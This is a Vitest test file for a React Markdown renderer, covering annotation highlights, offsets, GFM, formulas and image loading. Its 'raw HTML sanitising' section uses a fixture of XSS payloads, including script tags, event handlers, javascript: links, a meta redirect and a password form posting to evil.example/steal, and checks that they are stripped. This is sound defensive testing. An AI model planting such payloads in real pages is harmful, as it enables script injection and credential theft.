// @vitest-environment jsdom
import { render } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import type { NoteAnnotation } from "./annotations";
import { MarkdownRenderer } from "./MarkdownRenderer";

interface DrawnMark {
  type: string;
  id: string;
  start: string;
  end: string;
  /** Where the mark's text lies in the view's text content. */
  from: number;
  to: number;
  text: string;
}

/** Every mark with the span of the view's text content it covers, in document order. */
function drawnMarks(root: Element): DrawnMark[] {
  const marks: DrawnMark[] = [];
  const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
  let offset = 0;
  for (let node = walker.nextNode(); node; node = walker.nextNode()) {
    const length = node.textContent?.length ?? 0;
    const mark = node.parentElement?.closest("[data-note-annotation]");
    if (mark && root.contains(mark)) {
      const outer = mark.parentElement?.closest("mark[data-note-annotation]");
      for (const element of outer && root.contains(outer) ? [outer, mark] : [mark]) {
        marks.push({
          type: element.getAttribute("data-note-annotation") ?? "",
          id: element.getAttribute("data-note-annotation-id") ?? "",
          start: element.getAttribute("data-note-annotation-start") ?? "",
          end: element.getAttribute("data-note-annotation-end") ?? "",
          from: offset,
          to: offset + length,
          text: node.textContent ?? "",
        });
      }
    }
    offset += length;
  }
  return marks;
}

/** The offsets of one annotation's marks, merged into spans. */
function coveredSpans(marks: DrawnMark[], id: string): [number, number][] {
  const spans: [number, number][] = [];
  for (const mark of marks.filter((m) => m.id === id)) {
    const last = spans.at(-1);
    if (last && last[1] === mark.from) last[1] = mark.to;
    else spans.push([mark.from, mark.to]);
  }
  return spans;
}

const highlight = (id: number, startOffset: number, endOffset: number, extra: Partial<NoteAnnotation> = {}) =>
  ({
    id,
    type: "highlight",
    status: "active",
    anchor: { startOffset, endOffset },
    ...extra,
  }) as NoteAnnotation;
const bold = (id: number, startOffset: number, endOffset: number) =>
  ({ id, type: "bold", status: "active", anchor: { startOffset, endOffset } }) as NoteAnnotation;

function view(content: string, annotations?: NoteAnnotation[]) {
  const { container, unmount } = render(<MarkdownRenderer content={content} annotations={annotations} />);
  const root = container.firstElementChild as HTMLElement;
  return { root, html: root.innerHTML, text: root.textContent ?? "", unmount };
}

/** The offset range of `needle` in the plain view's text, for writing anchors against it. */
function anchorOf(content: string, needle: string, occurrence = 0): [number, number] {
  const { text, unmount } = view(content);
  unmount();
  let at = -1;
  for (let i = 0; i <= occurrence; i++) at = text.indexOf(needle, at + 1);
  if (at < 0) throw new Error(`"${needle}" is not in the rendered text`);
  return [at, at + needle.length];
}

describe("Markdown view", () => {
  const doc = "# Title\n\nSome **bold** words and a [link](https://example.com).\n\nSecond paragraph.";

  it("renders the same tree without annotations, with inactive ones and with other types", () => {
    const plain = view(doc).html;
    const inactive = [
      { ...highlight(1, 0, 5), status: "deleted" },
      { ...highlight(2, 0, 5), type: "comment" },
    ] as NoteAnnotation[];
    expect(view(doc, inactive).html).toBe(plain);
    expect(plain).not.toContain("data-note-annotation");
  });

  it("is a block with automatic text direction and the caller's style after its own", () => {
    const { container } = render(<MarkdownRenderer content="x" className="break-words" />);
    const root = container.firstElementChild as HTMLElement;
    expect(root.getAttribute("dir")).toBe("auto");
    expect(root.className).toBe("vemly-markdown break-words");
  });

  it("splits a highlight around a bold word into marks with one id and the stored offsets", () => {
    const content = "Some **bold** words here.";
    const [start, end] = anchorOf(content, "Some bold words");
    const { root, text } = view(content, [
      highlight(7, start, end + 4, { selected_text: "Some bold words" }),
    ]);
    const marks = drawnMarks(root);
    expect(marks.map((mark) => mark.text)).toEqual(["Some ", "bold", " words"]);
    expect(new Set(marks.map((mark) => `${mark.id}:${mark.start}:${mark.end}`))).toEqual(
      new Set([`7:${start}:${end + 4}`]),
    );
    expect(text).toBe(view(content).text);
    // The middle piece sits inside the markdown's own strong.
    expect(root.querySelector("strong:not([data-note-annotation]) > mark")?.textContent).toBe("bold");
  });

  it("nests bold inside highlight where the two overlap", () => {
    const content = "abcdefghijklmnopqrstuvwxyz";
    const { root } = view(content, [bold(1, 5, 15), highlight(2, 10, 20)]);
    expect(root.querySelectorAll("mark > strong[data-note-annotation=bold]")).toHaveLength(1);
    const marks = drawnMarks(root);
    expect(coveredSpans(marks, "1")).toEqual([[5, 15]]);
    expect(coveredSpans(marks, "2")).toEqual([[10, 20]]);
    expect(root.querySelector("strong[data-note-annotation] mark")).toBeNull();
  });

  it.each([
    // A selection dragged from the end of one paragraph into the next keeps the break in its anchor
    // while its stored text is trimmed: the trimmed passage is drawn, from its first letter.
    ["begun on the line break", "First para.\n\nSecond para.", "\nSecond", "Second"],
    ["begun on spaces", "Lead   tail words here.", "   tail", "tail"],
    ["begun in a break and spaces", "One.\n\nTwo words.", "\nTwo words", "Two words"],
  ])("draws a selection %s from its first non-blank character", (_name, content, anchored, selected) => {
    const [start, end] = anchorOf(content, anchored);
    const { root, text } = view(content, [highlight(4, start, end, { selected_text: selected })]);
    const from = text.indexOf(selected, start);
    expect(coveredSpans(drawnMarks(root), "4")).toEqual([[from, from + selected.length]]);
    // The stored anchor is carried as it is.
    expect(root.querySelector("mark")?.getAttribute("data-note-annotation-start")).toBe(String(start));
  });

  it("draws a longer anchor without leading white space for the trimmed text's length from its start", () => {
    const content = "abcdefghijklmnopqrstuvwxyz0123456789";
    const { root } = view(content, [highlight(5, 10, 30, { selected_text: "  klmnopqrstuv  " })]);
    expect(coveredSpans(drawnMarks(root), "5")).toEqual([[10, 22]]);
  });

  it("marks the line break between two paragraphs", () => {
    const content = "First para.\n\nSecond para.";
    const [start] = anchorOf(content, "para.");
    const [, end] = anchorOf(content, "Second");
    const { root, text } = view(content, [highlight(3, start, end)]);
    expect(text.slice(start, end)).toBe("para.\nSecond");
    expect(coveredSpans(drawnMarks(root), "3")).toEqual([[start, end]]);
    expect([...root.querySelectorAll("mark")].map((mark) => mark.textContent)).toEqual([
      "para.",
      "\n",
      "Second",
    ]);
  });

  it("counts and marks across a table cell and into a formula, leaving the table's structure alone", () => {
    const content = "| Term | Value |\n| --- | --- |\n| energy | $E=mc^2$ |\n\nAfter $a+b$ end.";
    const plain = view(content);
    const start = plain.text.indexOf("energy");
    const end = plain.text.indexOf("end.");
    const { root, text } = view(content, [highlight(11, start, end)]);
    expect(text).toBe(plain.text);
    // The formula's typeset text, its accessible copy and the source annotation are all marked.
    const marks = drawnMarks(root);
    expect(coveredSpans(marks, "11")).toEqual([[start, end]]);
    expect(root.querySelector(".katex-html mark")).not.toBeNull();
    expect(
      root.querySelector(".katex-mathml annotation mark, .katex-mathml annotation")?.textContent,
    ).toContain("E=mc^2");
    for (const part of root.querySelectorAll("table, thead, tbody, tr")) {
      for (const child of part.childNodes) expect(child.nodeName).not.toBe("MARK");
    }
  });

  it("counts offsets in UTF-16 units", () => {
    const content = "😀 smile 😀 end";
    const { root } = view(content, [highlight(1, 3, 8)]);
    expect(drawnMarks(root).map((mark) => mark.text)).toEqual(["smile"]);
  });

  it("draws ranges outside the text from the first to the last character", () => {
    const { root, text } = view("short text", [highlight(1, -4, 400)]);
    expect(coveredSpans(drawnMarks(root), "1")).toEqual([[0, text.length]]);
  });

  it("keeps offsets valid when marks already show", () => {
    const content = "one two three four";
    const first = view(content, [highlight(1, 4, 7)]);
    const second = view(content, [highlight(1, 4, 7), bold(2, 8, 13)]);
    expect(second.text).toBe(first.text);
    expect(
      drawnMarks(second.root)
        .filter((mark) => mark.id === "2")
        .map((mark) => mark.text),
    ).toEqual(["three"]);
  });
});

describe("Markdown content", () => {
  it("renders GFM tables, task lists, strikethrough, footnotes, formulas and highlighted code", () => {
    const content = [
      "| a | b |",
      "| :-- | --: |",
      "| 1 | 2 |",
      "",
      "- [x] done",
      "- [ ] open",
      "",
      "~~gone~~ see https://example.com and a note[^1].",
      "",
      "$$",
      "\\int_0^1 x\\,dx = \\frac{1}{2}",
      "$$",
      "",
      "```js",
      "const x = 1;",
      "```",
      "",
      "[^1]: The footnote.",
    ].join("\n");
    const { root } = view(content);
    expect(root.querySelector("table td")?.textContent).toBe("1");
    expect(root.querySelectorAll('input[type="checkbox"][disabled]')).toHaveLength(2);
    expect(root.querySelector(".contains-task-list")).not.toBeNull();
    expect(root.querySelector("del")?.textContent).toBe("gone");
    expect(root.querySelector('a[href="https://example.com"]')).not.toBeNull();
    expect(root.querySelector(".katex-display .katex")).not.toBeNull();
    expect(root.querySelector("code.hljs.language-js .hljs-keyword")?.textContent).toBe("const");
    const ref = root.querySelector("a[data-footnote-ref]");
    const target = ref?.getAttribute("href")?.slice(1) ?? "";
    expect(target).not.toBe("");
    expect(root.querySelector(`[id="${target}"]`)?.textContent).toContain("The footnote.");
    expect(root.querySelector('[id="user-content-user-content-fn-1"]')).toBeNull();
  });

  it("loads images lazily, with an empty alternative text and versioned illustrations", () => {
    const { root } = view("![](/api/blog-illustration/owl.png) ![A cat](/images/cat.png)");
    const [owl, cat] = [...root.querySelectorAll("img")];
    expect(owl?.getAttribute("src")).toBe("/api/blog-illustration/owl.png?v=3");
    expect(owl?.getAttribute("alt")).toBe("");
    expect(owl?.getAttribute("loading")).toBe("lazy");
    expect(cat?.getAttribute("alt")).toBe("A cat");
    expect(cat?.getAttribute("src")).toBe("/images/cat.png");
  });
});

describe("raw HTML sanitising", () => {
  const hostile = [
    "Intro <b>bold</b> and <mark>marked</mark> text.",
    "",
    "<script>window.pwned = 1</script>",
    '<img src="x.png" onerror="window.pwned = 2">',
    "<style>body { display: none }</style>",
    '<meta http-equiv="refresh" content="0;url=https://evil.example">',
    '<base href="https://evil.example/">',
    '<a href="javascript:alert(1)">click me</a>',
    '<a href="data:text/html,<script>alert(1)</script>">data link</a>',
    '<a href="JaVaScRiPt:alert(1)" onclick="alert(2)">mixed case</a>',
    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Send</button></form>',
    '<iframe src="https://evil.example"></iframe>',
    '<div style="position:fixed;inset:0" class="fixed inset-0 z-50" id="vemly">overlay</div>',
    '<svg onload="alert(3)"><circle r="4"/></svg>',
    "",
    "Formula $x^2 + y^2$ and:",
    "",
    "```python",
    "def f(x):",
    "    return x",
    "```",
  ].join("\n");

  it("drops scripts, handlers, styles, meta, base, forms, frames and unsafe links", () => {
    const { root, html, text } = view(hostile);
    for (const selector of [
      "script",
      "style",
      "meta",
      "base",
      "form",
      "input",
      "button",
      "iframe",
      "svg circle",
    ]) {
      expect(root.querySelector(selector), selector).toBeNull();
    }
    expect(html).not.toMatch(/onerror|onclick|onload|javascript:|data:text|refresh|position:fixed/i);
    expect(text).not.toContain("pwned");
    expect(text).not.toContain("display: none");
    expect(text).not.toContain("Send");
    for (const link of root.querySelectorAll("a"))
      expect(link.getAttribute("href") ?? "").not.toMatch(/^(javascript|data):/i);
    const overlay = [...root.querySelectorAll("div")].find((div) => div.textContent === "overlay");
    expect(overlay?.getAttribute("style")).toBeNull();
    expect(overlay?.className).toBe("");
    // Ids cannot take the names of the page's globals.
    expect(overlay?.id).toBe("user-content-vemly");
    expect((window as unknown as Record<string, unknown>).pwned).toBeUndefined();
  });

  it("keeps harmless markup, formulas and code intact", () => {
    const { root } = view(hostile);
    expect(root.querySelector("b")?.textContent).toBe("bold");
    expect(root.querySelector("mark")?.textContent).toBe("marked");
    expect(root.querySelector("img")?.getAttribute("src")).toBe("x.png");
    expect(root.querySelector(".katex .katex-mathml annotation")?.textContent).toBe("x^2 + y^2");
    expect(root.querySelector(".katex-html")?.getAttribute("aria-hidden")).toBe("true");
    expect(root.querySelector("code.language-python .hljs-keyword")?.textContent).toBe("def");
    const formula = root.querySelector(".katex-html [style]");
    expect(formula?.getAttribute("style")).toMatch(/height|top|margin/);
  });

  it("gives the same formula and code markup as a text without raw HTML", () => {
    const safe = "Formula $x^2 + y^2$ and:\n\n```python\ndef f(x):\n    return x\n```";
    const withHtml = view(hostile).root;
    const alone = view(safe).root;
    expect(withHtml.querySelector(".katex")?.outerHTML).toBe(alone.querySelector(".katex")?.outerHTML);
    expect(withHtml.querySelector("pre")?.outerHTML).toBe(alone.querySelector("pre")?.outerHTML);
  });
});
